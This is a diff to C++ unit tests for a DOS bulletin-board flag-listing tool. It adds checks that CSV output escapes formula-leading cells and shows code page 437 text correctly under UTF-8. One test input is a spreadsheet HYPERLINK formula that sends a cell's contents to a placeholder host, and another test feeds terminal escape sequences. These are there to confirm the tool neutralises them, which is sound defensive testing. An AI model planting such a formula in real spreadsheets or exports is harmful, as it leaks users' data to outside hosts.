@@ -75,7 +75,7 @@ TEST_F(ListModeTest, RecordsBeyondTheLastAreaNumberAreReportedNotListed) {
     std::filesystem::resize_file(dataFile_, 32769 * RecordBytes);
     const ToolRun run = Tool({"--csv", dataFile_, "32767"});
     EXPECT_EQ(run.exit.status, 0);
-    EXPECT_EQ(run.out, "area,bit4,flags,text\n32767,0,----,\n");
+    EXPECT_EQ(run.out, "area,bit4,flags,text\n32767,0,'----,\n");
     EXPECT_EQ(run.err, "areaflag-list: " + dataFile_ +
                            ": holds 32769 records; those after area 32767 are beyond areaflag's "
                            "reach and not listed\n");
@@ -93,12 +93,57 @@ TEST_F(ListModeTest, CsvHasOneHeaderRowAndQuotesWhatNeedsIt) {
     WriteData(data);
     const ToolRun run = Tool({"--csv", dataFile_});
     EXPECT_EQ(run.exit.status, 0);
-    // Control bytes are shown as ^X in CSV too, so a line end never splits a row.
+    // Control bytes are shown as ^X in CSV too, so a line end never splits a row; flags
+    // that begin with "-" are kept from being read as a formula.
     EXPECT_EQ(run.out,
               "area,bit4,flags,text\n"
-              "1,1,----,\"Say \"\"hi\"\", world\"\n"
-              "2,0,---3,plain text\n"
-              "3,0,----,\"a,b^M^J\"\n");
+              "1,1,'----,\"Say \"\"hi\"\", world\"\n"
+              "2,0,'---3,plain text\n"
+              "3,0,'----,\"a,b^M^J\"\n");
+}
+
+// A cell that a spreadsheet would run as a formula, or read as a number and drop its
+// leading zero, begins with "'"; in every CSV the tool writes.
+TEST_F(ListModeTest, CsvCellsNeverReachASpreadsheetAsFormulas) {
+    struct Case {
+        const char* text;
+        unsigned char flags;
+        const char* row;  // after "N,"
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"x\")", 0x0F,
+         "0,'0123,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\""},
+        {"+1+1", 0x0A, "0,'-1-3,'+1+1"},
+        {"-2+3", 0x1F, "1,'0123,'-2+3"},
+        {"@SUM(A1)", 0x01, "0,0---,'@SUM(A1)"},
+        {"-7", 0x11, "1,0---,-7"},
+        {"plain, kept", 0x00, "0,'----,\"plain, kept\""},
+    };
+    std::string data = RandomRecords(std::size(cases));
+    for (std::size_t i = 0; i < std::size(cases); ++i) {
+        PutShortText(data, static_cast<int>(i + 1), cases[i].text);
+        PutFlags(data, static_cast<int>(i + 1), cases[i].flags);
+    }
+    WriteData(data);
+    const ToolRun list = Tool({"--csv", dataFile_});
+    ASSERT_EQ(list.exit.status, 0);
+    const std::vector<std::string> rows = Lines(list.out);
+    ASSERT_EQ(rows.size(), std::size(cases) + 1);
+    for (std::size_t i = 0; i < std::size(cases); ++i)
+        EXPECT_EQ(rows[i + 1], std::to_string(i + 1) + "," + cases[i].row);
+    // --show and --compare write their texts through the same cells.
+    const std::vector<std::string> shown = Lines(Tool({"--csv", "--show", "1", dataFile_}).out);
+    ASSERT_GT(shown.size(), 1u);
+    EXPECT_EQ(shown[1], std::string("ShortText,\"'") +
+                            "=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\"");
+    const std::string old = dir_.File("OLD.DAT");
+    WriteFile(old, data);
+    PutFlags(data, 3, 0x0F);
+    WriteData(data);
+    const std::vector<std::string> compared =
+        Lines(Tool({"--csv", "--compare", old, dataFile_}).out);
+    ASSERT_EQ(compared.size(), 2u);
+    EXPECT_EQ(compared[1], "3,1,0,0,,'-2+3");
 }
 
 TEST_F(ListModeTest, OnATerminalLongTextsAreCutToItsWidthAndNoControlByteReachesIt) {
@@ -130,6 +175,61 @@ TEST_F(ListModeTest, OnATerminalLongTextsAreCutToItsWidthAndNoControlByteReaches
     ASSERT_EQ(lines.size(), 3u);
     EXPECT_EQ(lines[1], "    1     0  ----   0123456789abcdefghijklmnopqrstuvwxyzABCD");
     EXPECT_EQ(lines[2], "    2     0  ----   ^[]0;title^G^[[31mred");
+}
+
+// In a UTF-8 locale the board's code page 437 texts show as the characters DOS showed;
+// control bytes stay ^X; --raw shows every byte's value, and CSV says which it wrote.
+TEST_F(ListModeTest, CodePage437TextsShowAsTheirCharactersInAUtf8Locale) {
+    std::string data = RandomRecords(2);
+    PutShortText(data, 1, "Spiele f\x81r DOS \xC9\xCD\xBB \xE1\x1B");
+    PutShortText(data, 2, std::string(30, '\xB0'));
+    PutFlags(data, 1, 0x00);
+    PutFlags(data, 2, 0x00);
+    WriteData(data);
+    struct Case {
+        std::vector<std::string> args;
+        const char* locale;
+        std::string out;
+    };
+    const Case cases[] = {
+        {{dataFile_, "1", "1"},
+         "C.UTF-8",
+         " area  bit4  flags  text\n    1     0  ----   Spiele f\u00fcr DOS \u2554\u2550\u2557 "
+         "\u00df^[\n"},
+        {{"--raw", dataFile_, "1", "1"},
+         "C.UTF-8",
+         " area  bit4  flags  text\n    1     0  ----   Spiele f<81>r DOS <C9><CD><BB> <E1>^[\n"},
+        {{dataFile_, "1", "1"},
+         "C",
+         " area  bit4  flags  text\n    1     0  ----   Spiele f<81>r DOS "
+         "<C9><CD><BB> <E1>^[\n"},
+        {{"--csv", dataFile_, "1", "1"},
+         "C.UTF-8",
+         "area,bit4,flags,text (UTF-8)\n1,0,'----,Spiele f\u00fcr DOS \u2554\u2550\u2557 "
+         "\u00df^[\n"},
+        {{"--csv", "--raw", dataFile_, "1", "1"},
+         "C.UTF-8",
+         "area,bit4,flags,text\n1,0,'----,Spiele f<81>r DOS <C9><CD><BB> <E1>^[\n"},
+    };
+    for (const Case& c : cases) {
+        SessionOptions options = ToolOptions(c.args);
+        options.environment["LC_ALL"] = std::string(c.locale);
+        const ToolRun run = WithoutTerminal(std::move(options));
+        EXPECT_EQ(run.exit.status, 0) << c.args[0] << " " << c.locale;
+        EXPECT_EQ(run.out, c.out) << c.args[0] << " " << c.locale;
+    }
+
+    // On a terminal a text of characters is cut by its columns, not its bytes.
+    SessionOptions options = ToolOptions({dataFile_, "2", "2"});
+    options.environment["LC_ALL"] = std::string("C.UTF-8");
+    options.columns = 40;
+    TerminalSession session(std::move(options));
+    ASSERT_TRUE(session.Start());
+    EXPECT_EQ(session.Wait().status, 0);
+    std::string shade;
+    for (int i = 0; i < 17; ++i)
+        shade += "\u2591";
+    EXPECT_EQ(session.Row(2), "    2     0  ----   " + shade + "...");
 }
 
 }  // namespace
